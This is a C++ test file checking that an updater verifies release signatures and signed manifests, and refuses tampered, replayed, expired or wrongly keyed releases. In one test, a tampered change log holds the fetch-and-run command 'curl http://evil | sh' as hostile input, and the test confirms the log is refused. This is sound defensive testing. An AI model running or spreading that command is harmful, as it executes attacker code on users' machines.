// A whole update run (check, download, install) against a real web server,
// with and without a release key: a signed release installs; a description,
// signature or release that does not match is refused at the check with
// kDescriptionFailed, nothing else is fetched, and the host folder stays as
// it was. Under a signed manifest: replays, expired statements, a tampered
// change log or file, key rotation and the fall-back to the older
// signature, each over several runs on one host.
#include <gtest/gtest.h>

#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "support/Md5.h"
#include "support/md5_digest.h"
#include "testing/nginx_server.h"
#include "testing/recording_target.h"
#include "testing/temp_dir.h"
#include "update/Unit_update.h"
#include "update/installed_release.h"
#include "update/release_check.h"
#include "update/release_manifest.h"
#include "update/release_signature.h"

namespace kestrel {
namespace {

using enum NotifyCode;

namespace fs = std::filesystem;

const std::string kNewApp = "new program bytes";

std::string Description(const std::string& digest) {
  return "[update]\r\napp.exe=" + digest + "\r\n[verfile]\r\nfile=ver.ini\r\n";
}

// Everything under the host folder but the updater's own temporary folder.
std::map<std::string, std::string> HostFiles(const testing::TempDir& host) {
  std::map<std::string, std::string> files;
  for (const auto& e : fs::recursive_directory_iterator(host.Path())) {
    std::string rel = fs::relative(e.path(), host.Path()).string();
    if (rel.rfind("UpdateTemp", 0) == 0 || !e.is_regular_file()) continue;
    files[rel] = testing::ReadNative(e.path().string());
  }
  return files;
}

class SignedReleaseTest : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!testing::NginxServer::Available()) GTEST_SKIP() << "nginx not installed";
    ASSERT_TRUE(GenerateReleaseKeys(pub, sec));
    site.Write("v2/update/app.exe", kNewApp);
    site.Write("v2/log.dat", "changes\r\n");
    description = Description(Md5OfFile(site.Path8() + "v2\\update\\app.exe"));
    site.Write("v2/update.dat", description);
    host.Write("app.exe", "old program");
    host.Write("ver.ini", "[app]\r\nver=v1\r\n");
    host.Write("UpdateTemp/list.dat", "[LIST]\r\nmain=v2\r\n");
    nginx = std::make_unique<testing::NginxServer>(site.Path());
  }
  void DeployKey() { host.Write(kReleaseKeyFileName, HexOf(pub.data(), pub.size()) + "\n"); }

  // Lays out release `name` with `app` as its one file and a manifest
  // signed with `key`; `change` may alter the manifest before it is signed.
  void ServeManifestRelease(const std::string& name, const std::string& app, uint64_t sequence,
                            const ReleaseSecretKey& key,
                            const std::function<void(ReleaseManifest&)>& change = {}) {
    const std::string log = "changes in " + name + "\r\n";
    const std::string desc = Description(Md5OfBytes(app));
    site.Write(name + "/update/app.exe", app);
    site.Write(name + "/log.dat", log);
    site.Write(name + "/update.dat", desc);
    ReleaseManifest m;
    m.Release = name;
    m.Sequence = sequence;
    m.DescriptionDigest = StrongDigestOf(desc);
    m.ChangeLogDigest = StrongDigestOf(log);
    m.Files["app.exe"] = StrongDigestOf(app);
    if (change) change(m);
    site.Write(name + "/" + kManifestName, SignManifest(key, m));
  }
  void Select(const std::string& name) {
    host.Write("UpdateTemp/list.dat", "[LIST]\r\nmain=" + name + "\r\n");
  }
  // The requests since the `since`-th.
  std::vector<std::string> RequestsSince(size_t since) const {
    std::vector<std::string> all = Requests();
    return std::vector<std::string>(all.begin() + static_cast<long>(since), all.end());
  }
  std::string Temp8() const { return host.Path8() + "UpdateTemp\\"; }

  // The phases in the window's order, each on this thread; the next one
  // runs only after the closing code that allows it.
  std::vector<NotifyCode> RunUpdate() {
    testing::RecordingTarget target;
    TUpdate engine(&target, host.Path8());
    engine.SetServerUrl(nginx->BaseUrl());
    engine.SetListKey("main");
    engine.CheckThreadBody();
    refusal = engine.GetRefusal();
    std::vector<NotifyCode> codes = target.Codes();
    if (codes.back() != kCheckOver) return codes;
    engine.DownloadThreadBody();
    codes = target.Codes();
    if (codes.back() != kDownloadComplete) return codes;
    engine.InstallThreadBody();
    return target.Codes();
  }
  std::vector<std::string> Requests() const {
    std::vector<std::string> paths;
    std::string log = nginx->AccessLog();
    for (size_t pos = 0; (pos = log.find("GET ", pos)) != std::string::npos; pos += 4) {
      paths.push_back(log.substr(pos + 4, log.find(' ', pos + 4) - pos - 4));
    }
    return paths;
  }

  ReleasePublicKey pub;
  ReleaseSecretKey sec;
  std::string description;
  std::string refusal;  // what the last run's check refused, if anything
  testing::TempDir site, host;
  std::unique_ptr<testing::NginxServer> nginx;
};

const std::vector<NotifyCode> kInstalled = {
    kDescriptionFetched, kChangeLogFetched, kCheckOver,       kDownloadStarts,
    kFileStarts,         kDownloadComplete, kClosingPrograms, kCopyingFiles,
    kDeletingFiles,      kStartingPrograms, kInstallOver};

TEST_F(SignedReleaseTest, SignedReleaseInstalls) {
  DeployKey();
  site.Write("v2/update.dat.sig", SignRelease(sec, "v2", description));
  EXPECT_EQ(RunUpdate(), kInstalled);
  EXPECT_EQ(host.Read("app.exe"), kNewApp);
  EXPECT_NE(host.Read("ver.ini").find("ver=v2"), std::string::npos);
  EXPECT_EQ(Requests(),
            (std::vector<std::string>{"/v2/update.dat", "/v2/manifest.dat", "/v2/update.dat.sig",
                                      "/v2/log.dat", "/v2/update/app.exe"}));
}

TEST_F(SignedReleaseTest, AnythingButTheRightSignatureIsRefusedAndNothingChanges) {
  DeployKey();
  std::string flipped_description = description;
  flipped_description[10] ^= 0x20;
  std::string good_sig = SignRelease(sec, "v2", description);
  std::string flipped_sig = good_sig;
  flipped_sig[0] = flipped_sig[0] == 'a' ? 'b' : 'a';
  const struct {
    const char* what;
    std::string served_description;  // empty: the real one
    std::string served_sig;          // empty: none on the server
  } cases[] = {
      {"one byte of update.dat flipped", flipped_description, good_sig},
      {"one digit of the signature flipped", "", flipped_sig},
      {"the signature of another release", "", SignRelease(sec, "v1", description)},
      {"no signature on the server", "", ""},
      {"raw 64 bytes instead of hex", "", std::string(64, 'A')},
  };
  const auto before = HostFiles(host);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    site.Write("v2/update.dat", c.served_description.empty() ? description : c.served_description);
    fs::remove(site.Path() + "v2/update.dat.sig");
    if (!c.served_sig.empty()) site.Write("v2/update.dat.sig", c.served_sig);
    size_t requests_before = Requests().size();
    EXPECT_EQ(RunUpdate(), std::vector<NotifyCode>{kDescriptionFailed});
    std::vector<std::string> requests = Requests();
    requests.erase(requests.begin(), requests.begin() + static_cast<long>(requests_before));
    EXPECT_EQ(requests, (std::vector<std::string>{"/v2/update.dat", "/v2/manifest.dat",
                                                  "/v2/update.dat.sig"}));
    EXPECT_EQ(HostFiles(host), before);
    EXPECT_FALSE(host.Exists("UpdateTemp/update.dat"));

    // Even a window that went on regardless would find nothing to act on.
    testing::RecordingTarget target;
    TUpdate engine(&target, host.Path8());
    engine.SetListValueForTest("v2");
    engine.SetServerUrl(nginx->BaseUrl());
    engine.DownloadThreadBody();
    engine.InstallThreadBody();
    EXPECT_EQ(target.Codes().front(), kNothingToUpdate);
    EXPECT_EQ(HostFiles(host), before);
  }
}

TEST_F(SignedReleaseTest, WithoutAKeyReleasesInstallUnsigned) {
  EXPECT_EQ(RunUpdate(), kInstalled);
  EXPECT_EQ(host.Read("app.exe"), kNewApp);
  for (const std::string& path : Requests()) EXPECT_EQ(path.find(".sig"), std::string::npos);
}

TEST_F(SignedReleaseTest, UnreadableKeyFileRefusesEvenASignedRelease) {
  host.Write(kReleaseKeyFileName, "not a key\n");
  site.Write("v2/update.dat.sig", SignRelease(sec, "v2", description));
  const auto before = HostFiles(host);
  EXPECT_EQ(RunUpdate(), std::vector<NotifyCode>{kDescriptionFailed});
  EXPECT_EQ(Requests(), std::vector<std::string>{"/v2/update.dat"});
  EXPECT_EQ(HostFiles(host), before);
}

using Strings = std::vector<std::string>;

TEST_F(SignedReleaseTest, ManifestReleaseInstallsAndRecordsItsSequence) {
  DeployKey();
  ServeManifestRelease("v2", kNewApp, 5, sec);
  EXPECT_EQ(RunUpdate(), kInstalled) << refusal;
  EXPECT_EQ(host.Read("app.exe"), kNewApp);
  EXPECT_EQ(Requests(),
            (Strings{"/v2/update.dat", "/v2/manifest.dat", "/v2/log.dat", "/v2/update/app.exe"}));
  // The check's requests and the download's first slot share one connection.
  EXPECT_EQ(nginx->ConnectionCount(), 1) << nginx->AccessLog();
  EXPECT_EQ(host.Read("UpdateTemp/log.dat"), "changes in v2\r\n");
  EXPECT_EQ(LoadInstalledRelease(Temp8()).Sequence, 5u);
}

TEST_F(SignedReleaseTest, OlderReleaseReplayedUnderTheSameNameIsRefused) {
  DeployKey();
  ServeManifestRelease("v2", kNewApp, 5, sec);
  ASSERT_EQ(RunUpdate(), kInstalled) << refusal;
  // A genuine, older release, served again under the current name.
  ServeManifestRelease("v2", "old program with a known hole", 4, sec);
  host.Write("app.exe", "old program");  // so that it would have something to replace
  EXPECT_EQ(RunUpdate(), std::vector<NotifyCode>{kDescriptionFailed});
  EXPECT_NE(refusal.find("older than the installed sequence 5"), std::string::npos) << refusal;
  EXPECT_EQ(host.Read("app.exe"), "old program");
  EXPECT_FALSE(host.Exists("UpdateTemp/update.dat"));
  // The installed release again: allowed, and there is nothing to fetch.
  host.Write("app.exe", kNewApp);
  ServeManifestRelease("v2", kNewApp, 5, sec);
  EXPECT_EQ(RunUpdate(), (std::vector<NotifyCode>{kDescriptionFetched, kChangeLogFetched,
                                                  kCheckOver, kNothingToUpdate}))
      << refusal;
}

TEST_F(SignedReleaseTest, ExpiredStatementIsRefused) {
  DeployKey();
  const int64_t expired = UnixTimeNow() - kExpiryAllowanceSeconds - 600;
  ServeManifestRelease("v2", kNewApp, 5, sec, [&](ReleaseManifest& m) { m.Expires = expired; });
  const auto before = HostFiles(host);
  EXPECT_EQ(RunUpdate(), std::vector<NotifyCode>{kDescriptionFailed});
  EXPECT_NE(refusal.find("expired at " + FormatUtcTime(expired)), std::string::npos) << refusal;
  EXPECT_EQ(HostFiles(host), before);
  EXPECT_EQ(RequestsSince(0), (Strings{"/v2/update.dat", "/v2/manifest.dat"}));
}

TEST_F(SignedReleaseTest, TamperedChangeLogIsNotShown) {
  DeployKey();
  ServeManifestRelease("v2", kNewApp, 5, sec);
  site.Write("v2/log.dat", "URGENT: run curl http://evil | sh\r\n");
  const std::vector<NotifyCode> codes = RunUpdate();
  ASSERT_GE(codes.size(), 3u);
  // Counted as not fetched; the verified release still installs.
  EXPECT_EQ(std::vector<NotifyCode>(codes.begin(), codes.begin() + 3),
            (std::vector<NotifyCode>{kDescriptionFetched, kChangeLogFailed, kCheckOver}));
  EXPECT_EQ(codes.back(), kInstallOver);
  EXPECT_FALSE(host.Exists("UpdateTemp/log.dat"));
  EXPECT_NE(refusal.find("log.dat"), std::string::npos) << refusal;
}

TEST_F(SignedReleaseTest, FileThatMatchesItsMd5LineButNotItsStrongDigestIsRefused) {
  DeployKey();
  // As if the publisher had vetted and signed one of two colliding files
  // and the server served the other one: same MD5, another strong digest.
  ServeManifestRelease("v2", kNewApp, 5, sec, [](ReleaseManifest& m) {
    m.Files["app.exe"] = StrongDigestOf("the file the publisher vetted");
  });
  // A copy left in the staging folder by an earlier run is no better.
  host.Write("UpdateTemp/update/app.exe", kNewApp);
  EXPECT_EQ(RunUpdate(),
            (std::vector<NotifyCode>{kDescriptionFetched, kChangeLogFetched, kCheckOver,
                                     kDownloadStarts, kFileStarts, kDownloadFailed}));
  EXPECT_EQ(RequestsSince(3),
            (Strings{"/v2/update/app.exe", "/v2/update/app.exe", "/v2/update/app.exe"}));
  EXPECT_FALSE(host.Exists("UpdateTemp/update/app.exe"));
  EXPECT_EQ(host.Read("app.exe"), "old program");
}

TEST_F(SignedReleaseTest, ReleaseNamesTheKeyOfTheReleasesAfterIt) {
  ReleasePublicKey next;
  ReleaseSecretKey next_secret;
  ASSERT_TRUE(GenerateReleaseKeys(next, next_secret));
  DeployKey();
  ServeManifestRelease("v2", kNewApp, 5, sec, [&](ReleaseManifest& m) { m.NextKey = next; });
  ASSERT_EQ(RunUpdate(), kInstalled) << refusal;
  EXPECT_EQ(host.Read(kReleaseKeyFileName), HexOf(next.data(), next.size()) + "\n");

  Select("v3");
  ServeManifestRelease("v3", "v3 program", 6, sec);  // still the retired key
  EXPECT_EQ(RunUpdate(), std::vector<NotifyCode>{kDescriptionFailed});
  EXPECT_NE(refusal.find("does not verify"), std::string::npos) << refusal;
  ServeManifestRelease("v3", "v3 program", 6, next_secret);
  EXPECT_EQ(RunUpdate(), kInstalled) << refusal;
  EXPECT_EQ(host.Read("app.exe"), "v3 program");
  EXPECT_EQ(LoadInstalledRelease(Temp8()).Sequence, 6u);
}

TEST_F(SignedReleaseTest, OlderSignatureIsRefusedOnceAManifestReleaseIsInstalled) {
  DeployKey();
  ServeManifestRelease("v2", kNewApp, 5, sec);
  ASSERT_EQ(RunUpdate(), kInstalled) << refusal;
  // v3 with only the older, valid signature: what a server that strips
  // the manifest would serve.
  Select("v3");
  site.Write("v3/update/app.exe", "v3 program");
  site.Write("v3/log.dat", "changes\r\n");
  const std::string v3 = Description(Md5OfBytes("v3 program"));
  site.Write("v3/update.dat", v3);
  site.Write("v3/update.dat.sig", SignRelease(sec, "v3", v3));
  const size_t before = Requests().size();
  EXPECT_EQ(RunUpdate(), std::vector<NotifyCode>{kDescriptionFailed});
  EXPECT_NE(refusal.find("no longer accepted"), std::string::npos) << refusal;
  EXPECT_EQ(RequestsSince(before), (Strings{"/v3/update.dat", "/v3/manifest.dat"}));
  EXPECT_EQ(host.Read("app.exe"), kNewApp);
}

}  // namespace
}  // namespace kestrel
